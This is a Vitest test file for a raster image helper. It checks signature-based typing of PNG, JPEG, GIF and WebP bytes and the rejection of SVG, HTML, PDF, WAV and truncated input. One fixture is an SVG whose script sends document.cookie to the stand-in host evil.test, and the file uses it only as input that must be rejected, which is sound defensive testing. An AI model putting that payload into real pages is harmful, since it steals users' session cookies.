/*
 * Checks that bytes are typed by their leading signature alone, and that content without a known
 * signature gets neither a blob nor an object URL. The URL cases replace `URL.createObjectURL`
 * with a spy, so they can inspect the blob handed over.
 */
import { afterEach, describe, expect, it, vi } from "vitest";
import { rasterImageBlob, rasterImageType, rasterObjectUrl } from "./raster_image";

/**
 * Gives a number one byte and a string one byte per character, so `bytes(0x89, "PNG")` is 0x89,
 * 0x50, 0x4e, 0x47.
 */
const bytes = (...values: (number | string)[]) =>
  new Uint8Array(
    values.flatMap((value) =>
      typeof value === "number" ? [value] : Array.from(value, (c) => c.charCodeAt(0)),
    ),
  );

const SVG_WITH_SCRIPT = new TextEncoder().encode(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/"+document.cookie)</script></svg>',
);

afterEach(() => {
  vi.restoreAllMocks();
});

describe("rasterImageType", () => {
  // The four zeros after "RIFF" put the next word at offset 8, where the WebP mark is looked for;
  // the WAV row differs only from there on.
  it.each([
    ["PNG", bytes(0x89, "PNG", 0x0d, 0x0a, 0x1a, 0x0a, 0, 0), "image/png"],
    ["JPEG", bytes(0xff, 0xd8, 0xff, 0xe0), "image/jpeg"],
    ["GIF87a", bytes("GIF87a", 1), "image/gif"],
    ["GIF89a", bytes("GIF89a", 1), "image/gif"],
    ["WebP", bytes("RIFF", 0, 0, 0, 0, "WEBPVP8 "), "image/webp"],
    ["an SVG with a script", SVG_WITH_SCRIPT, null],
    ["HTML", new TextEncoder().encode("<!doctype html><script>1</script>"), null],
    ["a PDF", bytes("%PDF-1.7"), null],
    ["a RIFF that is no WebP (a WAV)", bytes("RIFF", 0, 0, 0, 0, "WAVEfmt "), null],
    ["a cut PNG signature", bytes(0x89, "PNG"), null],
    ["nothing", new Uint8Array(0), null],
  ])("%s is %s", (_, value, expected) => {
    expect(rasterImageType(value)).toBe(expected);
  });
});

describe("rasterObjectUrl", () => {
  it("types the blob by its bytes, whatever was declared", async () => {
    const created: Blob[] = [];
    vi.spyOn(URL, "createObjectURL").mockImplementation((blob) => {
      created.push(blob as Blob);
      return "blob:png";
    });
    expect(rasterObjectUrl(bytes(0x89, "PNG", 0x0d, 0x0a, 0x1a, 0x0a))).toBe("blob:png");
    expect(created[0]?.type).toBe("image/png");
    // Byte 1 is the "P" of the signature, so the blob carries the content too.
    expect(new Uint8Array(await (created[0] as Blob).arrayBuffer())[1]).toBe(0x50);
  });

  it("never makes an object URL of an SVG with a script", () => {
    const create = vi.spyOn(URL, "createObjectURL").mockReturnValue("blob:never");
    expect(rasterObjectUrl(SVG_WITH_SCRIPT)).toBeNull();
    expect(rasterImageBlob(SVG_WITH_SCRIPT)).toBeNull();
    expect(create).not.toHaveBeenCalled();
  });
});
